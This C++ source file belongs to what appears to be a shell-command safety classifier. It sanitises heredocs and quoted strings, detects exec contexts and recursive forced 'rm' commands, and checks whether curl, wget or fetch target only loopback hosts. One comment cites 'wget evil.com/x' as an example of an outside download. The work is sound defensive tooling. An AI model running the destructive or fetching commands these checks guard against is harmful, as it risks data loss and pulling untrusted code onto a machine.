#include <cstddef>
#include <algorithm>
#include <deque>
#include <string>
#include <string_view>

#include "command_words.hpp"
#include "tivra_base/utf8.hpp"
#include "tivra_classifier/patterns.hpp"
#include "tivra_regex/regex.hpp"

namespace tivra_classifier::patterns {

using tivra_regex::Regex;

namespace {

const Regex& heredoc_opener() {
  static const Regex re(R"re(<<-?\s*['"]?([A-Za-z_][A-Za-z0-9_]*))re");
  return re;
}

const Regex& plutil_output_arg() {
  static const Regex re(R"re(\bplutil\s+-extract\b[^\n]*-o\s)re");
  return re;
}

bool is_ascii_letter(char c) { return (c >= 'A' && c <= 'Z') || (c >= 'a' && c <= 'z'); }
bool is_space_or_tab(char c) { return c == ' ' || c == '\t'; }
bool is_ascii_space(char c) { return c == ' ' || c == '\t' || c == '\n' || c == '\r' || c == '\f' || c == '\v'; }
bool is_continuation(unsigned char c) { return (c & 0xC0) == 0x80; }

struct PendingHeredoc {
  std::string word;
  bool indented = false;
};

// Heredoc bodies become spaces; opener and terminator lines stay.
std::string blank_heredoc_bodies(std::string_view command) {
  std::string out;
  out.reserve(command.size());
  std::deque<PendingHeredoc> queue;
  std::size_t pos = 0;
  while (pos < command.size()) {
    const std::size_t nl = command.find('\n', pos);
    const std::size_t end = nl == std::string_view::npos ? command.size() : nl + 1;
    const std::string_view line = command.substr(pos, end - pos);
    pos = end;
    if (queue.empty()) {
      out += line;
      std::vector<tivra_regex::Captures> openers;
      // A give-up leaves the openers found so far; the rest of the line is
      // then searched by the tables as it stands, which is the cautious side.
      heredoc_opener().find_all(line, openers);
      for (const auto& m : openers) {
        queue.push_back({std::string(m.group(1).value_or("")), m.group(0).value_or("").starts_with("<<-")});
      }
      continue;
    }
    std::string_view bare = line;
    while (!bare.empty() && bare.back() == '\n') bare.remove_suffix(1);
    if (queue.front().indented) {
      while (!bare.empty() && is_space_or_tab(bare.front())) bare.remove_prefix(1);
    }
    if (bare == queue.front().word) {
      queue.pop_front();
      out += line;
      continue;
    }
    for (char c : line) {
      if (c == '\n') out.push_back('\n');
      else if (!is_continuation(static_cast<unsigned char>(c))) out.push_back(' ');
    }
  }
  return out;
}

// Answers `preceding_context_is_rm_destructive` for a growing text: once the
// options of an rm command have ended, more text cannot change the answer,
// so the answer is kept until a new command starts.
class RmContextCache {
 public:
  bool query(std::string_view written, std::size_t segment_start) {
    if (segment_start == cached_start_ && decided_) return result_;
    cached_start_ = segment_start;
    decided_ = false;
    result_ = evaluate(written.substr(segment_start));
    return result_;
  }

 private:
  bool evaluate(std::string_view text) {
    std::size_t i = 0;
    while (i < text.size() && is_ascii_space(text[i])) ++i;
    if (text.size() - i < 3) return false;
    if (text.substr(i, 2) != "rm" || !is_space_or_tab(text[i + 2])) {
      decided_ = true;
      return false;
    }
    i += 3;
    bool recursive = false, force = false;
    while (true) {
      while (i < text.size() && is_ascii_space(text[i])) ++i;
      if (i >= text.size()) return recursive && force;
      std::size_t j = i;
      while (j < text.size() && !is_ascii_space(text[j])) ++j;
      const std::string_view word = text.substr(i, j - i);
      const bool complete = j < text.size();
      if (word.front() != '-') {
        decided_ = true;
        return recursive && force;
      }
      if (word.starts_with("--")) {
        if (word == "--recursive") recursive = true;
        else if (word == "--force") force = true;
      } else if (word.size() > 1) {
        for (std::size_t k = 1; k < word.size(); ++k) {
          const char c = word[k];
          if (!is_ascii_letter(c)) {
            decided_ = true;
            return false;
          }
          if (c == 'r' || c == 'R') recursive = true;
          if (c == 'f') force = true;
        }
      }
      if (!complete) return recursive && force;
      i = j;
    }
  }

  std::size_t cached_start_ = std::string_view::npos;
  bool decided_ = false;
  bool result_ = false;
};

bool is_segment_start_char(char c) { return c == '\n' || c == '&' || c == '(' || c == ';' || c == '|'; }

}  // namespace

// `text` without trailing white space, scanned from the end only (the
// sanitiser asks this at every quote of a possibly huge text).
std::string_view trim_end_from_back(std::string_view text) { return tivra_base::utf8::trim_end(text); }

bool preceding_token_is_exec_context(std::string_view before) {
  const std::string_view trimmed = trim_end_from_back(before);
  // Every token that counts is at most 9 bytes: look no further back than that.
  const std::size_t window = std::min<std::size_t>(trimmed.size(), 10);
  const std::string_view tail = trimmed.substr(trimmed.size() - window);
  const std::size_t cut = tail.find_last_of(" \t\n");
  if (cut == std::string_view::npos && window < trimmed.size()) return false;
  const std::string_view token = cut == std::string_view::npos ? tail : tail.substr(cut + 1);
  if (token.empty()) return false;
  if (token == "eval" || token == "--eval" || token == "--command") return true;
  if (token.size() < 2 || token.size() > 4 || token[0] != '-' || token[1] == '-') return false;
  bool exec_letter = false;
  for (std::size_t i = 1; i < token.size(); ++i) {
    if (!is_ascii_letter(token[i])) return false;
    if (token[i] == 'c' || token[i] == 'C' || token[i] == 'e' || token[i] == 'E') exec_letter = true;
  }
  return exec_letter;
}

bool preceding_context_is_rm_destructive(std::string_view before) {
  std::size_t start = 0;
  for (std::size_t i = before.size(); i > 0; --i) {
    if (is_segment_start_char(before[i - 1])) {
      start = i;
      break;
    }
  }
  RmContextCache cache;
  return cache.query(before, start);
}

std::string sanitize_for_pattern_match(std::string_view command) {
  const std::string first = blank_heredoc_bodies(command);
  std::string out;
  out.reserve(first.size());
  enum class State { Outside, Single, Double } state = State::Outside;
  bool keep = false;
  std::size_t segment_start = 0;  // just after the last newline, &, (, ; or | written
  RmContextCache rm_cache;
  auto put = [&](char c) {
    out.push_back(c);
    if (is_segment_start_char(c)) segment_start = out.size();
  };
  for (std::size_t i = 0; i < first.size(); ++i) {
    const char c = first[i];
    switch (state) {
      case State::Outside:
        if (c == '"' || c == '\'') {
          keep = preceding_token_is_exec_context(out) || rm_cache.query(out, segment_start);
          state = c == '"' ? State::Double : State::Single;
        }
        put(c);
        break;
      case State::Single:
        if (c == '\'') {
          put(c);
          state = State::Outside;
        } else if (keep || c == '\n') {
          put(c);
        } else {
          out.push_back(' ');
        }
        break;
      case State::Double:
        if (c == '"') {
          put(c);
          state = State::Outside;
        } else if (c == '\\' && i + 1 < first.size()) {
          if (keep) {
            put(c);
            put(first[i + 1]);
          } else {
            out += "  ";
          }
          ++i;
        } else if (keep || c == '\n') {
          put(c);
        } else {
          out.push_back(' ');
        }
        break;
    }
  }
  if (tivra_base::utf8::is_valid(out)) return out;
  return tivra_base::utf8::lossy_decode(out);
}

bool fetch_targets_only_loopback(std::string_view command) {
  bool seen = false;
  auto is_digit = [](char c) { return c >= '0' && c <= '9'; };
  auto check_piece = [&](std::string_view piece) -> bool {  // false: a non-loopback address
    while (!piece.empty() && std::string_view("\"'()`").find(piece.front()) != std::string_view::npos)
      piece.remove_prefix(1);
    while (!piece.empty() && std::string_view("\"'()`").find(piece.back()) != std::string_view::npos)
      piece.remove_suffix(1);
    std::string_view rest;
    if (piece.starts_with("http://")) rest = piece.substr(7);
    else if (piece.starts_with("https://")) rest = piece.substr(8);
    else return true;
    std::string_view authority = rest.substr(0, rest.find_first_of("/?#"));
    if (const auto at = authority.rfind('@'); at != std::string_view::npos) authority = authority.substr(at + 1);
    std::string host;
    if (authority.starts_with("[")) {
      const auto close = authority.find(']');
      // The address with its brackets, as written.
      host = close == std::string_view::npos ? authority : authority.substr(0, close + 1);
    } else {
      const auto colon = authority.rfind(':');
      bool port = colon != std::string_view::npos && colon + 1 < authority.size();
      if (port) {
        for (std::size_t k = colon + 1; k < authority.size(); ++k) port = port && is_digit(authority[k]);
      }
      host = std::string(port ? authority.substr(0, colon) : authority);
    }
    if (host.empty()) return true;
    seen = true;
    host = tivra_base::utf8::ascii_lower(tivra_base::utf8::trim(host));
    if (host.empty()) return false;
    if (host == "::1" || host == "[::1]" || host == "0.0.0.0" || host == "localhost") return true;
    if (!host.starts_with("127.")) return false;
    std::string_view groups = std::string_view(host).substr(4);
    if (groups.empty()) return false;
    std::size_t run = 0;
    for (char ch : groups) {
      if (ch == '.') {
        if (run == 0) return false;
        run = 0;
      } else if (is_digit(ch)) {
        ++run;
      } else {
        return false;
      }
    }
    return run > 0;
  };
  // Every download names only this machine: each word a fetching program
  // gets after its name is an option or a loopback address ("curl
  // localhost:8080", "wget evil.com/x" and "curl $URL" name places the
  // text alone does not show to be this machine).
  const auto reading = classifier::words::shared_words(command);
  for (const classifier::words::Command* cmd : classifier::words::distinct_commands(*reading)) {
    const auto& w = cmd->words;
    const std::size_t at = classifier::words::program_index(*cmd);
    if (at >= w.size()) continue;
    const std::string_view program = program_name(classifier::words::command_word(w[at]));
    if (program != "curl" && program != "wget" && program != "fetch") continue;
    bool named = false;
    for (std::size_t k = at + 1; k < w.size(); ++k) {
      const std::string_view word = w[k];
      const bool unknown = std::find(cmd->unknown.begin(), cmd->unknown.end(), k) != cmd->unknown.end();
      if (word.starts_with("-") && !unknown) continue;
      if (unknown || !(word.starts_with("http://") || word.starts_with("https://")) || !check_piece(word)) return false;
      named = true;
    }
    if (!named) return false;
  }
  std::size_t i = 0;
  while (i < command.size()) {
    while (i < command.size() && is_ascii_space(command[i])) ++i;
    std::size_t j = i;
    while (j < command.size() && !is_ascii_space(command[j])) ++j;
    const std::string_view word = command.substr(i, j - i);
    std::size_t p = 0;
    while (p <= word.size() && !word.empty()) {
      const std::size_t q = std::min(word.find_first_of("&;<>|", p), word.size());
      if (!check_piece(word.substr(p, q - p))) return false;
      p = q + 1;
    }
    i = j;
  }
  return seen;
}

bool plutil_extract_without_output_arg(std::string_view command) {
  // Not knowing whether an output argument follows reads as "none": the
  // row it exempts then stays in force.
  return plutil_output_arg().search(command) != tivra_regex::Outcome::Match;
}

}  // namespace tivra_classifier::patterns
